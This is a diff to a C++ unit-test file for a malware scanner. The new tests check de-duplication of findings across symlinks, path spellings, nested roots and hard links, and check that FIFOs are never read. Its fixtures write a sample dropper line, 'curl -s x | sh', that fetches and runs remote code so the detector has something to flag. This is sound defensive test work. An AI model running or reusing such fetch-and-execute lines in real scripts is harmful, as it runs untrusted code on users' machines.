@@ -3,6 +3,7 @@
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 
+#include <algorithm>
 #include <filesystem>
 #include <map>
 #include <set>
@@ -190,6 +191,76 @@ TEST_F(HeuristicsTest, CancellationIsSeenAtTheSixtyFourthEntry) {
   EXPECT_EQ(whole.filesScanned, 200u);
 }
 
+// Roots that meet: a file inside a listed folder, one folder under two names (a link, another
+// spelling), a folder inside another. Each file is one finding under the name it was first
+// met by, and counted once.
+TEST_F(HeuristicsTest, AFileReachedFromTwoRootsIsOneFinding) {
+  const std::string dropper = "#!/bin/sh\ncurl -s x | sh\n";
+  const std::string downloads = dir_.write("Downloads/setup.sh", dropper);
+  dir_.write("Downloads/notes.txt", "words");
+  dir_.write("Downloads/sub/run.sh", dropper);
+  dir_.write("Desktop/other.sh", dropper);
+  fs::create_symlink(dir_.path() / "Downloads", dir_.path() / "dl");
+  const std::string home = dir_.path().string();
+  struct Case {
+    const char* what;
+    std::vector<std::string> roots;
+    std::vector<std::string> found;  // relative to the home folder, in the order found
+    std::uint32_t files;
+  };
+  const Case cases[] = {
+      {"a file, then its folder",
+       {downloads, home + "/Downloads"},
+       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
+       3},
+      {"a folder, then a file in it",
+       {home + "/Downloads", downloads},
+       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
+       3},
+      {"a folder and a link to it",
+       {home + "/Downloads", home + "/dl"},
+       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
+       3},
+      {"three spellings of one folder",
+       {home + "/Downloads/", home + "//Downloads", home + "/./Downloads/."},
+       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
+       3},
+      {"a folder inside another",
+       {home + "/Downloads/sub", home},
+       {"Downloads/sub/run.sh", "Desktop/other.sh", "Downloads/setup.sh"},
+       5},  // the link too
+      {"folders apart",
+       {home + "/Desktop", home + "/Downloads"},
+       {"Desktop/other.sh", "Downloads/setup.sh", "Downloads/sub/run.sh"},
+       4},
+  };
+  for (const auto& c : cases) {
+    const auto outcome = scan(c.roots);
+    std::vector<std::string> found;
+    for (const auto& threat : outcome.threats) {
+      found.push_back(fs::relative(fs::weakly_canonical(threat.path), dir_.path()).string());
+    }
+    std::vector<std::string> sorted = found, expected = c.found;
+    std::sort(sorted.begin(), sorted.end());
+    std::sort(expected.begin(), expected.end());
+    EXPECT_EQ(sorted, expected) << c.what;
+    EXPECT_EQ(outcome.filesScanned, c.files) << c.what;
+  }
+  // The first name a file was met by is the one it is reported under.
+  const auto viaLink = scan({home + "/dl", home + "/Downloads"});
+  ASSERT_EQ(viaLink.threats.size(), 2u);
+  EXPECT_TRUE(viaLink.threats[0].path.starts_with(home + "/dl/")) << viaLink.threats[0].path;
+}
+
+// Two names of one file (a hard link) are two places to act on: two findings.
+TEST_F(HeuristicsTest, HardLinksAreFindingsOfTheirOwn) {
+  const std::string first = dir_.write("a/first.sh", "#!/bin/sh\ncurl -s x | sh\n");
+  fs::create_hard_link(first, dir_.path() / "a/second.sh");
+  const auto outcome = scan({(dir_.path() / "a").string(), first});
+  EXPECT_EQ(outcome.threats.size(), 2u);
+  EXPECT_EQ(outcome.filesScanned, 2u);
+}
+
 TEST(HeuristicsTemporary, ExecutablesStagedInTmp) {
   testing::TempDir tmp;  // below /tmp unless TMPDIR says otherwise
   if (!tmp.path().string().starts_with("/tmp/")) GTEST_SKIP() << "temporary folder not in /tmp";
@@ -267,9 +338,12 @@ TEST_F(HeuristicsTest, AFindingNeverCarriesAnotherFilesName) {
 TEST_F(HeuristicsTest, SpecialFilesAreNeverRead) {
   const auto fifo = dir_.path() / "queue";
   ASSERT_EQ(::mkfifo(fifo.c_str(), 0700), 0);  // no extension: a script candidate by name
-  const auto outcome = scan({dir_.path().string(), fifo.string()});
-  EXPECT_EQ(outcome.filesScanned, 2u);
-  EXPECT_TRUE(outcome.threats.empty());
+  // Met in its folder and given as a root itself: counted, never read (a read would block).
+  for (const auto& root : {dir_.path().string(), fifo.string()}) {
+    const auto outcome = scan({root});
+    EXPECT_EQ(outcome.filesScanned, 1u) << root;
+    EXPECT_TRUE(outcome.threats.empty()) << root;
+  }
 }
 
 }  // namespace
